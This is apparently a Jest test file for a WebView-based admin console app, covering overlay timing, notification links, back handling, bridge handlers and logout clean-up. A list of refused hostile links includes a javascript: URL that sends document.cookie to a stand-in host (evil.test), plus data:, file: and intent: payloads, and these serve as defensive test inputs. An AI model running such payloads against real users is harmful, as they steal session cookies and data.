import { appPageScripts } from '../../../test/fakes/appBackend';
import type { AppServices } from '../../appServices';
import { FakeWebViewController } from '../../../test/fakes/fakeWebView';
import { startFreshProcess } from '../../../test/fakes/freshProcess';
import type { FakePlatform } from '../../../test/fakes/fakePlatform';
import { captureLogs, resetLogTransports } from '../../../test/fakes/logCapture';
import type { CapturedLogs } from '../../../test/fakes/logCapture';
import type { StoredValue, WebViewLoadErrorKind } from '../../platform';
import { BridgeDispatcher } from './bridge/bridgeDispatcher';
import { cleanupRecordKey } from '../../core/services/cleanupRecordStore';
import { clearUserIdScript } from './bridge/pageScripts';
import { ConsoleScreenStore, overlayDelayMs } from './consoleScreenStore';
import { DocumentReceiver } from './documents/documentReceiver';
import type { ConsoleScreenSnapshot } from './consoleScreenStore';

const { userIdProbeScript } = appPageScripts;

const backend = 'https://backend.example.invalid';
const dashboard = `${backend}/backend/admin/pages/dashboard.php`;

let fake: FakePlatform;
let services: AppServices;
let logs: CapturedLogs;
let rebuilds: number;

/** A store read by a shown screen that counts its redraws (the read of the clean-up record aside). */
function makeStore(initial: Partial<ConsoleScreenSnapshot> = {}) {
  const store = new ConsoleScreenStore(services, { cleanupRecordRead: true, ...initial });
  store.subscribe(() => {
    rebuilds += 1;
  });
  return store;
}

/** The screen has gone: its lifetime is over. */
function screenGone(store: ConsoleScreenStore): void {
  const lifetime = new AbortController();
  lifetime.abort();
  store.start(lifetime.signal);
}

function withWebView(store: ConsoleScreenStore): FakeWebViewController {
  const controller = new FakeWebViewController();
  store.onWebViewReady(controller);
  return controller;
}

const flush = () => new Promise<void>(resolve => setImmediate(resolve));

beforeEach(async () => {
  ({ fake, services } = startFreshProcess());
  await fake.push.initializeApp();
  logs = captureLogs();
  rebuilds = 0;
});
afterEach(() => {
  resetLogTransports();
  jest.useRealTimers();
  jest.restoreAllMocks();
});

describe('snapshots', () => {
  it('starts with the initial values and the dashboard URL', () => {
    const store = new ConsoleScreenStore(services);
    expect(store.webViewController).toBeUndefined();
    expect(store.getSnapshot().progress).toBe(0);
    expect(store.getSnapshot().canGoBack).toBe(false);
    expect(store.getSnapshot().connectedUserId).toBeUndefined();
    expect(store.getSnapshot().showOverlay).toBe(true);
    expect(store.dashboardUrl).toBe(dashboard);
  });

  it('gives the same snapshot until a change, then a new one; a listener that left is not called', () => {
    const store = new ConsoleScreenStore(services);
    const leave = store.subscribe(() => {
      rebuilds += 1;
    });
    const first = store.getSnapshot();
    expect(store.getSnapshot()).toBe(first);
    store.onProgressChanged(20);
    expect(store.getSnapshot()).not.toBe(first);
    expect(rebuilds).toBe(1);
    leave();
    store.onProgressChanged(40);
    expect(store.getSnapshot().progress).toBe(0.4);
    expect(rebuilds).toBe(1);
  });
});

describe('screen start', () => {
  it('installs its logout as the gate of token refreshes, asks for the essential permissions and arms the overlay timer, waiting for none', async () => {
    jest.useFakeTimers();
    const store = makeStore();
    // The clean-up record is read from the store's creation on.
    await jest.advanceTimersByTimeAsync(0);
    store.start(new AbortController().signal);
    expect(services.fcm().registrationGate).toBe(store.bridgeSession);
    expect(fake.permissions.requests).toEqual(['notification']);
    expect(jest.getTimerCount()).toBe(1);
  });

  it.each([
    ['deletes', undefined, []],
    [
      'logs what stays of',
      new Error('EBUSY'),
      ['⚠️ Files of an earlier run not deleted: Error: EBUSY'],
    ],
  ])('%s the files an earlier run left', async (_case, answer, developerLines) => {
    fake.documents.leftovers.add('/cache/documents/old-1/label.pdf');
    fake.documents.leftoversAnswer = answer;
    makeStore().start(new AbortController().signal);
    await flush();
    expect(fake.documents.leftovers.size).toBe(answer === undefined ? 0 : 1);
    expect(logs.developer.filter(line => line.includes('earlier run'))).toEqual(developerLines);
  });

  it('opens the console when the push messaging service cannot be created', () => {
    ({ fake, services } = startFreshProcess()); // the push platform's default app is missing
    jest.useFakeTimers();
    const store = makeStore();
    expect(() => store.start(new AbortController().signal)).not.toThrow();
    expect(logs.console).toContain(
      '❌ Push messaging service unavailable: Error: [core/no-app] No Firebase App has been created',
    );
    store.onProgressChanged(60);
    jest.advanceTimersByTime(overlayDelayMs);
    expect(store.getSnapshot().showOverlay).toBe(false);
    expect(() => withWebView(store)).not.toThrow();
  });

  it.each([['42'], ['']])(
    'restores a saved session (id %p) into the badge with its developer log line',
    async id => {
      fake.keyValueStore.saved.set('user_id', id);
      const store = makeStore();
      await store.checkSavedSession();
      expect(store.getSnapshot().connectedUserId).toBe(id);
      expect(rebuilds).toBe(1);
      expect(logs.developer).toContain(`✅ Found saved session: User #${id}`);
    },
  );

  it.each([
    ['no saved id', () => undefined, true],
    ['the screen is gone', () => fake.keyValueStore.saved.set('user_id', '42'), false],
  ])('leaves the badge alone when %s', async (_case, arrange, mounted) => {
    arrange();
    const store = makeStore();
    if (!mounted) {
      screenGone(store);
    }
    await store.checkSavedSession();
    expect(store.getSnapshot().connectedUserId).toBeUndefined();
    expect(logs.developer.filter(line => line.includes('Found saved session'))).toEqual([]);
    expect(logs.console).toEqual([]);
  });

  it('logs a failing saved-session check and carries on without a badge', async () => {
    fake.keyValueStore.failNextLoad = new Error('disk gone');
    const store = makeStore();
    await store.checkSavedSession();
    expect(store.getSnapshot().connectedUserId).toBeUndefined();
    expect(logs.console).toEqual(['❌ Error checking saved session: Error: disk gone']);
  });
});

describe('overlay', () => {
  it.each([
    [50, true],
    [51, false],
  ])('at two seconds with progress %d%% the overlay shown is %s', (percent, shown) => {
    jest.useFakeTimers();
    const store = makeStore();
    store.hideOverlayAfterDelay();
    store.onProgressChanged(percent);
    jest.advanceTimersByTime(overlayDelayMs - 1);
    expect(store.getSnapshot().showOverlay).toBe(true);
    jest.advanceTimersByTime(1);
    expect(store.getSnapshot().showOverlay).toBe(shown);
    jest.advanceTimersByTime(overlayDelayMs * 5);
    expect(store.getSnapshot().showOverlay).toBe(shown); // armed once only
  });

  it('redraws nothing when the overlay stays at two seconds', () => {
    jest.useFakeTimers();
    const store = makeStore();
    store.hideOverlayAfterDelay();
    store.onProgressChanged(50);
    jest.advanceTimersByTime(overlayDelayMs);
    expect(rebuilds).toBe(1);
  });

  it('does nothing when the timer ends after the screen is gone', () => {
    jest.useFakeTimers();
    const store = makeStore();
    store.hideOverlayAfterDelay();
    store.onProgressChanged(60);
    screenGone(store);
    jest.advanceTimersByTime(overlayDelayMs);
    expect(store.getSnapshot().showOverlay).toBe(true);
  });

  it('goes above 70% and never comes back', () => {
    const store = makeStore();
    store.onProgressChanged(70);
    expect(store.getSnapshot()).toMatchObject({ progress: 0.7, showOverlay: true });
    store.onProgressChanged(71);
    expect(store.getSnapshot()).toMatchObject({ progress: 0.71, showOverlay: false });
    store.onProgressChanged(5);
    expect(store.getSnapshot()).toMatchObject({ progress: 0.05, showOverlay: false });
    expect(rebuilds).toBe(3);
  });
});

/** A tap on one of the app's notifications, as the platform reports it. */
function tapOwnNotification(url: string | undefined): void {
  fake.localNotifications.report({ id: '1767225600', payload: url });
}

/** The console listening for notification links, over the route that start-up started. */
function listeningStore(): ConsoleScreenStore {
  services.notificationRoute.start();
  const store = makeStore();
  store.listenForNotificationLinks();
  return store;
}

describe('notification tap', () => {
  it('keeps a tap that comes before the web view exists, and opens it there', () => {
    const store = listeningStore();
    tapOwnNotification(`${backend}/orders.php?id=7`);
    const controller = withWebView(store);
    expect(controller.loads).toEqual([`${backend}/orders.php?id=7`]);
  });

  it.each([
    [undefined, dashboard],
    ['', dashboard],
    [`${backend}/orders.php?id=7`, `${backend}/orders.php?id=7`],
  ])('loads %p as %s once the web view exists', (url, expected) => {
    const store = listeningStore();
    const controller = withWebView(store);
    tapOwnNotification(url);
    expect(controller.loads).toEqual([expected]);
  });

  it('of two taps before the web view exists, opens the later', () => {
    const store = listeningStore();
    tapOwnNotification(`${backend}/orders.php?id=7`);
    tapOwnNotification(`${backend}/orders.php?id=8`);
    expect(withWebView(store).loads).toEqual([`${backend}/orders.php?id=8`]);
  });

  it('hands a foreign link over only once the screen has started', async () => {
    const store = listeningStore();
    withWebView(store);
    tapOwnNotification('https://evil.test/login.php');
    await flush();
    expect(fake.urlLauncher.launched).toEqual([]);
    store.start(new AbortController().signal);
    await flush();
    expect(fake.urlLauncher.launched).toEqual(['https://evil.test/login.php']);
  });

  it.each([
    ['its web view was not there yet', (_store: ConsoleScreenStore) => {}],
    [
      'the lock held it',
      (store: ConsoleScreenStore) => {
        jest.spyOn(services.appLock, 'whenUnlocked').mockImplementation(() => {});
        withWebView(store);
      },
    ],
  ])(
    'hands a link it has not opened to the next console when it ends (%s), once',
    (_case, hold) => {
      services.notificationRoute.start();
      const gone = makeStore();
      const leave = gone.listenForNotificationLinks();
      hold(gone);
      tapOwnNotification(`${backend}/orders.php?id=7`);
      leave();
      jest.restoreAllMocks();
      const next = makeStore();
      next.listenForNotificationLinks();
      const later = makeStore();
      later.listenForNotificationLinks();
      expect(withWebView(next).loads).toEqual([`${backend}/orders.php?id=7`]);
      expect(withWebView(later).loads).toEqual([]);
    },
  );

  it('leaves a tap after the unsubscribe to the route, for the next console', () => {
    services.notificationRoute.start();
    const gone = makeStore();
    const leave = gone.listenForNotificationLinks();
    const goneController = withWebView(gone);
    leave();
    tapOwnNotification(`${backend}/orders.php?id=7`);
    const next = makeStore();
    next.listenForNotificationLinks();
    expect(goneController.loads).toEqual([]);
    expect(withWebView(next).loads).toEqual([`${backend}/orders.php?id=7`]);
  });
});

describe('hostile notification links', () => {
  // The three ways a notification's link arrives at the console.
  const arrivals: Array<[string, (url: string) => Promise<FakeWebViewController>]> = [
    [
      'the launch',
      async url => {
        fake.push.client.initialMessage = { data: { url } };
        return startedConsole();
      },
    ],
    [
      'an opened push',
      async url => {
        const controller = await startedConsole();
        fake.push.client.open({ data: { url } });
        return controller;
      },
    ],
    [
      'a tap on our own notification',
      async url => {
        const controller = await startedConsole();
        tapOwnNotification(url);
        return controller;
      },
    ],
  ];

  async function startedConsole(): Promise<FakeWebViewController> {
    const store = listeningStore();
    const controller = withWebView(store);
    store.start(new AbortController().signal);
    return controller;
  }

  const refused = [
    // Hostile links under test, never run.
    // eslint-disable-next-line no-script-url
    'javascript:fetch("https://evil.test/?"+document.cookie)',
    'data:text/html,<form action="https://evil.test/">',
    'file:///data/data/com.parceladmin.console/files/x',
    'intent://evil.test/#Intent;scheme=https;package=com.evil;end',
    'about:blank',
  ];
  const cases = arrivals.flatMap(([way, arrive]) => [
    ...refused.map(url => [way, url, 'refused', arrive] as const),
    [way, 'https://evil.test/login.php', 'browser', arrive] as const,
    [way, 'https://backend.example.invalid.evil.test/', 'browser', arrive] as const,
    // Plain http to the backend host is no backend page: it goes where other web links go.
    [
      way,
      'http://backend.example.invalid/backend/admin/pages/orders.php',
      'browser',
      arrive,
    ] as const,
  ]);

  it.each(cases)('%s: %s is never loaded (%s)', async (_way, url, outcome, arrive) => {
    const controller = await arrive(url);
    await flush();
    expect(controller.loads).toEqual([]);
    expect(controller.scripts).toEqual([]);
    if (outcome === 'refused') {
      expect(logs.console).toContain(`⛔ Notification link refused: ${url}`);
      expect(fake.urlLauncher.asked).toEqual([]);
    } else {
      expect(logs.console).toContain('🌐 Opening external link in browser');
      expect(fake.urlLauncher.launched).toEqual([new URL(url).href]);
      expect(logs.console).not.toContain(`⛔ Notification link refused: ${url}`);
    }
  });
});

describe('back handling', () => {
  it.each([
    ['canGoBack is false', false, true, true, false],
    ['the web view does not exist', true, false, true, false],
    ['the web view answers that it cannot go back', true, true, false, false],
  ])('leaves the app when %s', async (_case, recorded, created, answer) => {
    const store = makeStore({ canGoBack: recorded });
    const controller = created ? withWebView(store) : undefined;
    if (controller) {
      controller.canGoBackAnswer = answer;
    }
    await store.goBackOrLeave();
    expect(fake.exits).toBe(1);
    expect(controller?.backs ?? 0).toBe(0);
  });

  it('goes back one page and stays when both the record and the web view say it can', async () => {
    const store = makeStore({ canGoBack: true });
    const controller = withWebView(store);
    controller.canGoBackAnswer = true;
    await store.goBackOrLeave();
    expect(controller.backs).toBe(1);
    expect(fake.exits).toBe(0);
  });

  it('handles every hardware back press itself, and leaves nothing after the screen is gone', async () => {
    const store = makeStore();
    expect(store.onHardwareBackPress()).toBe(true);
    await flush();
    expect(fake.exits).toBe(1);
    screenGone(store);
    await store.goBackOrLeave();
    expect(store.onHardwareBackPress()).toBe(true);
    await flush();
    expect(fake.exits).toBe(1);
  });
});

describe('app bar buttons', () => {
  it('do nothing and do not fail before the web view exists', async () => {
    const store = makeStore({ canGoBack: true });
    await expect(store.goBack()).resolves.toBeUndefined();
    expect(() => store.reload()).not.toThrow();
    expect(fake.exits).toBe(0);
  });

  it.each([
    [true, 1],
    [false, 0],
  ])('back goes back only when the web view says it can (%s)', async (answer, backs) => {
    const store = makeStore();
    const controller = withWebView(store);
    controller.canGoBackAnswer = answer;
    await store.goBack();
    store.reload();
    expect(controller.backs).toBe(backs);
    expect(controller.reloads).toBe(1);
  });
});

describe('page events', () => {
  it('keeps the controller, registers the bridge handlers in order and forwards messages', () => {
    const added = jest.spyOn(BridgeDispatcher.prototype, 'addJavaScriptHandler');
    const handled = jest.spyOn(BridgeDispatcher.prototype, 'handleMessage');
    const store = makeStore();
    const controller = withWebView(store);
    expect(store.webViewController).toBe(controller);
    expect(rebuilds).toBe(0);
    expect(added.mock.calls.map(([name]) => name)).toEqual([
      'sendUserId',
      'updateFcmToken',
      'logout',
      'pickFile',
      'scanBarcode',
      // The page shim's own document traffic.
      'document.begin',
      'document.piece',
      'document.end',
      'document.failed',
      'page.print',
      'page.share',
    ]);
    const message = { data: '{}', senderUrl: backend };
    store.onMessage(message, controller);
    expect(handled).toHaveBeenCalledWith(message, controller);
    expect(logs.console).toEqual([]);
  });

  it('lets go of the files of a page once another page starts, its renderer goes or the screen goes', () => {
    const gone = jest.spyOn(DocumentReceiver.prototype, 'pageGone');
    const store = makeStore();
    const lifetime = new AbortController();
    store.start(lifetime.signal);
    store.pageStarting(true); // a pushState or fragment change: the same page
    expect(gone).toHaveBeenCalledTimes(0);
    store.pageStarting();
    expect(gone).toHaveBeenCalledTimes(1);
    store.pageLost();
    expect(gone).toHaveBeenCalledTimes(2);
    lifetime.abort();
    expect(gone).toHaveBeenCalledTimes(3);
  });

  it('opens a backend launch link once the web view exists', async () => {
    const url = `${backend}/backend/admin/pages/orders.php?id=3`;
    fake.push.client.initialMessage = { data: { url } };
    const store = listeningStore();
    await flush();
    expect(withWebView(store).loads).toEqual([url]);
  });

  it('logs load starts and changes nothing', () => {
    const store = makeStore();
    store.onLoadStart(dashboard);
    store.onLoadStart(undefined);
    expect(logs.console).toEqual([`LOAD START: ${dashboard}`, 'LOAD START: null']);
    expect(rebuilds).toBe(0);
  });

  describe('load stop', () => {
    async function loadStop(url: string | undefined, mounted = true, canGoBack = true) {
      const store = makeStore();
      const controller = withWebView(store);
      controller.canGoBackAnswer = canGoBack;
      if (!mounted) {
        screenGone(store);
      }
      await store.onLoad(url, controller);
      const session = await services.sessionStore.open();
      return { store, controller, session };
    }

    it.each([
      [`${backend}/backend/admin/pages/orders.php`],
      [dashboard],
      [`${backend}/x.php?next=dashboard`],
    ])('writes the signed-in page %s, then runs the probe', async url => {
      const { store, controller, session } = await loadStop(url);
      expect(logs.console).toEqual([`✅ Page loaded: ${url}`]);
      expect(store.getSnapshot().canGoBack).toBe(true);
      expect(session.read('is_logged_in')).toBe(true);
      expect(session.read('last_url')).toBe(url);
      expect(controller.scripts).toEqual([userIdProbeScript]);
    });

    it.each([
      [`${backend}/backend/login.php`],
      // Near misses of the markers "/admin/" and "dashboard".
      [`${backend}/backend/admin.php`],
      [`${backend}/backend/administrators/list.php`],
      [`${backend}/backend/superadmin/list.php`],
      [`${backend}/backend/login.php?next=/admin`],
      [`${backend}/backend/Dashboard.php`],
      [`${backend}/backend/ADMIN/pages/orders.php`],
    ])('leaves the store alone on %s, with neither marker, and still runs the probe', async url => {
      const { controller } = await loadStop(url);
      expect(fake.keyValueStore.saved.size).toBe(0);
      expect(controller.scripts).toEqual([userIdProbeScript]);
    });

    it.each([
      ['a new page starts', false, [] as string[]],
      ['the page only changes its address', true, [userIdProbeScript]],
    ])(
      'while the saved session is written, %s: the probe runs only in its own page',
      async (_case, sameDocument, scripts) => {
        const store = makeStore();
        const controller = withWebView(store);
        let release: () => void = () => {};
        fake.keyValueStore.gate = new Promise<void>(resolve => (release = resolve));
        const loading = store.onLoad(dashboard, controller);
        await flush();
        store.pageStarting(sameDocument);
        release();
        await loading;
        expect(controller.scripts).toEqual(scripts);
        expect(
          logs.console.includes(`⏭️ User-id probe dropped: a newer page replaced ${dashboard}`),
        ).toBe(!sameDocument);
      },
    );

    it('keeps canGoBack after the screen is gone but still writes the store and runs the probe', async () => {
      const { store, controller, session } = await loadStop(dashboard, false);
      expect(store.getSnapshot().canGoBack).toBe(false);
      expect(rebuilds).toBe(0);
      expect(session.read('last_url')).toBe(dashboard);
      expect(controller.scripts).toEqual([userIdProbeScript]);
    });

    it.each([['about:blank'], ['data:text/html,<p>admin</p>'], [undefined]])(
      'does not offer the probe to %p, which may not use the bridge',
      async url => {
        const { controller } = await loadStop(url);
        expect(controller.scripts).toEqual([]);
      },
    );

    // A logout, then loads and reports in several origins: each origin's
    // first load after it loses the stored ids, whatever the others did.
    it('after a logout, removes the stored ids on the first load of each backend origin, reports or not', async () => {
      // The device registration that the sign-in starts fails at once.
      fake.fetch = () => Promise.reject(new Error('offline'));
      const store = makeStore();
      const controller = withWebView(store);
      const shop = 'https://shop.backend.example.invalid';
      const other = 'https://other.backend.example.invalid';
      const shimCleanup = () => store.bridgeSession.shimCleanup()?.cleanOrigins;
      const stopAt = async (url: string) => {
        controller.scripts.length = 0;
        await store.onLoad(url, controller);
        return [...controller.scripts];
      };
      const message = (origin: string, data: object) =>
        store.onMessage(
          {
            data: JSON.stringify({ secret: store.bridgeSession.secret, ...data }),
            senderUrl: `${origin}/backend/admin/`,
          },
          controller,
        );
      const clearAndProbe = [clearUserIdScript, userIdProbeScript];

      expect(await stopAt(dashboard)).toEqual([userIdProbeScript]);
      expect(shimCleanup()).toBeUndefined();
      await store.bridgeSession.logout(async () => {});
      expect(shimCleanup()).toEqual([]);
      expect(store.getSnapshot().bridgeShimScript).toContain('var cleanOrigins = [];');

      expect(await stopAt(dashboard)).toEqual(clearAndProbe);
      expect(await stopAt(`${dashboard}?again=1`)).toEqual([userIdProbeScript]);
      expect(shimCleanup()).toEqual([backend]);
      expect(store.getSnapshot().bridgeShimScript).toContain(`var cleanOrigins = ["${backend}"];`);
      // An administrator signs in on the backend: the shop is still to be cleaned.
      message(backend, { load: 'l1', kind: 'load' });
      message(backend, { load: 'l1', id: 1, handler: 'sendUserId', args: ['8'] });
      await flush();
      expect(await stopAt(`${shop}/backend/admin/pages/orders.php`)).toEqual(clearAndProbe);
      // The page says its shim cleaned at page start: a script of the page may
      // have run first and kept it from it, so the app cleans at load stop all the same.
      message(other, { load: 'l2', kind: 'load', cleaned: true });
      expect(await stopAt(`${other}/backend/admin/`)).toEqual(clearAndProbe);
      expect(await stopAt(`${other}/backend/admin/?again`)).toEqual([userIdProbeScript]);
      expect(shimCleanup()).toEqual([backend, shop, other]);

      // A second logout starts again for every origin; what is cleaned while it runs does not count.
      let finish: () => void = () => {};
      const second = store.bridgeSession.logout(() => new Promise<void>(r => (finish = r)));
      expect(await stopAt(dashboard)).toEqual(clearAndProbe);
      message(shop, { load: 'l3', kind: 'load', cleaned: true });
      expect(shimCleanup()).toEqual([]);
      finish();
      await second;
      expect(shimCleanup()).toEqual([]);
      expect(await stopAt(`${shop}/backend/admin/`)).toEqual(clearAndProbe);
    });

    describe('the record of an earlier logout', () => {
      const shopPage = 'https://shop.backend.example.invalid/backend/orders.php';
      const started = () => {
        const store = makeStore();
        store.start(new AbortController().signal);
        return { store, controller: withWebView(store) };
      };
      const scriptsAt = async (
        store: ConsoleScreenStore,
        controller: FakeWebViewController,
        url: string,
      ) => {
        controller.scripts.length = 0;
        await store.onLoad(url, controller);
        return [...controller.scripts];
      };
      const record = () => fake.cleanupRecordStore.saved.get(cleanupRecordKey);

      it('is kept by a logout and each clean-up, and a new process goes on from it', async () => {
        let { store, controller } = started();
        await store.bridgeSession.logout(async () => {});
        expect(record()).toBe('{"cleanOrigins":[]}');
        await scriptsAt(store, controller, dashboard);
        await flush();
        expect(record()).toBe(`{"cleanOrigins":["${backend}"]}`);

        // Android ends the app; the next process still cleans the shop first.
        ({ fake, services } = startFreshProcess({
          keyValueStore: fake.keyValueStore,
          cleanupRecordStore: fake.cleanupRecordStore,
        }));
        await fake.push.initializeApp();
        ({ store, controller } = started());
        expect(await scriptsAt(store, controller, shopPage)).toEqual([
          clearUserIdScript,
          userIdProbeScript,
        ]);
        expect(await scriptsAt(store, controller, dashboard)).toEqual([userIdProbeScript]);
        expect(store.getSnapshot().bridgeShimScript).toContain(
          `var cleanOrigins = ["${backend}", "https://shop.backend.example.invalid"];`,
        );
      });

      it('is waited for by the first probe', async () => {
        fake.cleanupRecordStore.saved.set(cleanupRecordKey, '{"cleanOrigins":[]}');
        let release: () => void = () => {};
        fake.cleanupRecordStore.gate = new Promise<void>(resolve => (release = resolve));
        const { store, controller } = started();
        const loaded = scriptsAt(store, controller, shopPage);
        await flush();
        expect(controller.scripts).toEqual([]);
        release();
        expect(await loaded).toEqual([clearUserIdScript, userIdProbeScript]);
      });

      it.each<[string, StoredValue | Error, string]>([
        [
          'that is not JSON',
          '{cleanOrigins',
          "⚠️ The logout's storage clean-up record is unreadable and reads as absent",
        ],
        [
          'of the wrong shape',
          '{"cleanOrigins":[1]}',
          "⚠️ The logout's storage clean-up record is unreadable and reads as absent",
        ],
        [
          'of the wrong type',
          true,
          "⚠️ The logout's storage clean-up record is unreadable and reads as absent",
        ],
        [
          'that cannot be loaded',
          new Error('disk gone'),
          "❌ Error loading the logout's storage clean-up: Error: disk gone",
        ],
      ])('reads as absent, logged: a record %s', async (_case, stored, line) => {
        if (stored instanceof Error) {
          fake.cleanupRecordStore.failNextLoad = stored;
        } else {
          fake.cleanupRecordStore.saved.set(cleanupRecordKey, stored);
        }
        const { store, controller } = started();
        expect(await scriptsAt(store, controller, shopPage)).toEqual([userIdProbeScript]);
        expect(logs.developer).toContain(line);
      });

      it('logs a record that cannot be saved; the logout stands', async () => {
        const { store, controller } = started();
        fake.cleanupRecordStore.failWrites = new Error('disk full');
        await store.bridgeSession.logout(async () => {});
        await flush();
        expect(logs.developer).toContain(
          "❌ Error saving the logout's storage clean-up: Error: disk full",
        );
        fake.cleanupRecordStore.failWrites = undefined;
        expect(await scriptsAt(store, controller, shopPage)).toEqual([
          clearUserIdScript,
          userIdProbeScript,
        ]);
      });
    });

    it('logs a probe that cannot be evaluated and ends normally', async () => {
      const store = makeStore();
      const controller = withWebView(store);
      controller.evaluateError = new Error('web view gone');
      await store.onLoad(dashboard, controller);
      expect(logs.console).toEqual([
        `✅ Page loaded: ${dashboard}`,
        '❌ Error injecting JavaScript: Error: web view gone',
      ]);
    });

    it('ends at a failing store step without a probe or a line of its own', async () => {
      fake.keyValueStore.failWrites = new Error('disk full');
      const store = makeStore();
      const controller = withWebView(store);
      await expect(store.onLoad(dashboard, controller)).rejects.toThrow('disk full');
      expect(controller.scripts).toEqual([]);
      expect(logs.console).toEqual([`✅ Page loaded: ${dashboard}`]);
    });
  });

  describe('load error', () => {
    const error = (kind: WebViewLoadErrorKind) => ({
      url: dashboard,
      description: 'net::ERR_SOMETHING',
      kind,
    });
    const lines = (kind: string) => [
      '❌ WebView Error: net::ERR_SOMETHING',
      `   URL: ${dashboard}`,
      `   Error Type: ${kind}`,
    ];

    it('shows the lasting retry snack bar on a host-lookup failure; its action reloads that web view', () => {
      const store = makeStore();
      const reporting = new FakeWebViewController();
      store.onError(error('HOST_LOOKUP'), reporting);
      expect(logs.console).toEqual(lines('HOST_LOOKUP'));
      expect(store.getSnapshot().snackBar).toMatchObject({
        text: 'تحقق من اتصال الإنترنت',
        action: { label: 'إعادة' },
      });
      expect(store.getSnapshot().snackBar?.durationMs).toBeUndefined();
      store.getSnapshot().snackBar?.action?.onPress();
      expect(reporting.reloads).toBe(1);
      expect(logs.console).toHaveLength(3);
    });

    it.each<[WebViewLoadErrorKind]>([['TIMEOUT'], ['CONNECT'], ['UNKNOWN']])(
      'logs a %s failure and shows nothing',
      kind => {
        const store = makeStore();
        store.onError(error(kind), new FakeWebViewController());
        expect(logs.console).toEqual(lines(kind));
        expect(store.getSnapshot().snackBar).toBeUndefined();
      },
    );

    it('only logs a host-lookup failure once the screen is gone', () => {
      const store = makeStore();
      screenGone(store);
      store.onError(error('HOST_LOOKUP'), new FakeWebViewController());
      expect(logs.console).toEqual(lines('HOST_LOOKUP'));
      expect(store.getSnapshot().snackBar).toBeUndefined();
    });
  });

  it.each([[404], [500]])('logs an HTTP %d answer in two lines', statusCode => {
    const store = makeStore();
    store.onHttpError({ url: `${backend}/missing.php`, statusCode });
    expect(logs.console).toEqual([
      `⚠️ HTTP Error: ${statusCode}`,
      `   URL: ${backend}/missing.php`,
    ]);
    expect(rebuilds).toBe(0);
  });

  describe('navigation', () => {
    it.each([
      ['a link to a foreign page', 'https://example.com/', false, 'CANCEL', true],
      ['a backend page', dashboard, false, 'ALLOW', false],
      ['window.open of a foreign page', 'https://example.com/', true, 'CANCEL', true],
      ['window.open of a backend page', `${backend}/report.php`, true, 'ALLOW', false],
      ['window.open of a blank page', 'about:blank', true, 'CANCEL', false],
      ['window.open of a phone number', 'tel:123', true, 'CANCEL', true],
    ])('%s (%s)', async (_case, url, isNewWindow, decision, handedOver) => {
      const store = makeStore();
      // As once the screen has started: nothing is held any more.
      store.pageEvents.release();
      expect(store.onShouldStartLoadWithRequest(url, isNewWindow)).toBe(decision);
      await flush();
      expect(fake.urlLauncher.launched).toEqual(handedOver ? [new URL(url).href] : []);
      expect(logs.console[0]).toBe(`🔗 Navigation to: ${url}`);
    });
  });
});
